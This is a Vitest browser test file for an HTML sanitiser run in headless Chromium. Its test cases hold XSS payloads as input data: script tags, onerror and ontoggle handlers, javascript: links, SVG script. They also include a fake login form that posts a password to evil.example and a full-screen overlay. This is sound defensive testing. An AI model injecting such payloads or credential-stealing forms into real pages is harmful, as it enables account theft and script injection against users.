// @vitest-environment node
// The cleaner is checked in Chromium: the unit-test DOM walks trees in ways DOMPurify does
// not expect, so only a real browser says what a phone's web view will show.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { existsSync } from 'node:fs'
import { fileURLToPath } from 'node:url'
import { build, type Rollup } from 'vite'
import { chromium, type Browser, type Page } from 'playwright-core'

const ENTRY = fileURLToPath(new URL('./sanitizeHtml.ts', import.meta.url))

function chromiumPath(): string {
  const candidates = [process.env.CHROMIUM_PATH, '/usr/bin/chromium', '/usr/bin/chromium-browser'].filter(
    Boolean,
  ) as string[]
  const found = candidates.find((p) => existsSync(p))
  if (!found) throw new Error('Chromium not found: set CHROMIUM_PATH')
  return found
}

async function bundle(): Promise<string> {
  const out = (await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: ENTRY, formats: ['iife'], name: 'cleaner', fileName: 'cleaner' },
    },
  })) as Rollup.RollupOutput[] | Rollup.RollupOutput
  const first = Array.isArray(out) ? out[0] : out
  const chunk = first.output.find((o): o is Rollup.OutputChunk => o.type === 'chunk')
  if (!chunk) throw new Error('no bundle')
  return chunk.code
}

let browser: Browser
let page: Page

beforeAll(async () => {
  const code = await bundle()
  browser = await chromium.launch({ executablePath: chromiumPath() })
  page = await browser.newPage()
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ content: code })
}, 60_000)

afterAll(async () => {
  await browser?.close()
})

const clean = (html: unknown) =>
  page.evaluate(
    (h) => (window as unknown as { cleaner: { sanitizeHtml(x: unknown): string } }).cleaner.sanitizeHtml(h),
    html,
  )

describe('sanitizeHtml in a browser', () => {
  // [server HTML, what it must become]
  const cases: [string, string][] = [
    ['<p>正文<script>window.hacked=1</script></p>', '<p>正文</p>'],
    ['<img src="a.png" onerror="window.hacked=1">', '<img src="a.png">'],
    ['<a href="javascript:window.hacked=1">点我</a>', '<a>点我</a>'],
    ['<b>粗</b><style>body{display:none}</style>', '<b>粗</b>'],
    ['<iframe src="https://x.example"></iframe><i>斜</i>', '<i>斜</i>'],
    ['<svg><script>window.hacked=1</script></svg>', '<svg></svg>'],
    ['<p style="color: red">一<br><strong>二</strong></p>', '<p style="color: red">一<br><strong>二</strong></p>'],
    [
      '<a href="https://example.org/x">链接</a>',
      '<a href="https://example.org/x" target="_blank" rel="noopener noreferrer">链接</a>',
    ],
    // a fake sign-in drawn over the whole app, posting elsewhere
    [
      '<form action="https://evil.example/steal" method="post">请登录<input name="password"><button>登录</button><select><option>1</option></select><textarea>x</textarea></form><p>后文</p>',
      '请登录<p>后文</p>',
    ],
    [
      '<div style="position: fixed; inset: 0px; z-index: 99999; background: white; color: red">盖住</div>',
      '<div style="inset: 0px; background: white; color: red;">盖住</div>',
    ],
    ['<span style="position:absolute">只有位置</span>', '<span>只有位置</span>'],
    ['', ''],
  ]
  it.each(cases)('%s', async (html, shown) => {
    expect(await clean(html)).toBe(shown)
  })

  it.each([null, 42, { a: 1 }])('gives an empty text for %j, which is not a text', async (v) => {
    expect(await clean(v)).toBe('')
  })

  it('runs nothing while cleaning or showing', async () => {
    await page.evaluate((html) => {
      document.body.innerHTML = (
        window as unknown as { cleaner: { sanitizeHtml(x: string): string } }
      ).cleaner.sanitizeHtml(html)
    }, '<img src="nope.png" onerror="window.hacked=1"><details open ontoggle="window.hacked=1"></details>')
    await page.waitForTimeout(200)
    expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()
  })
})
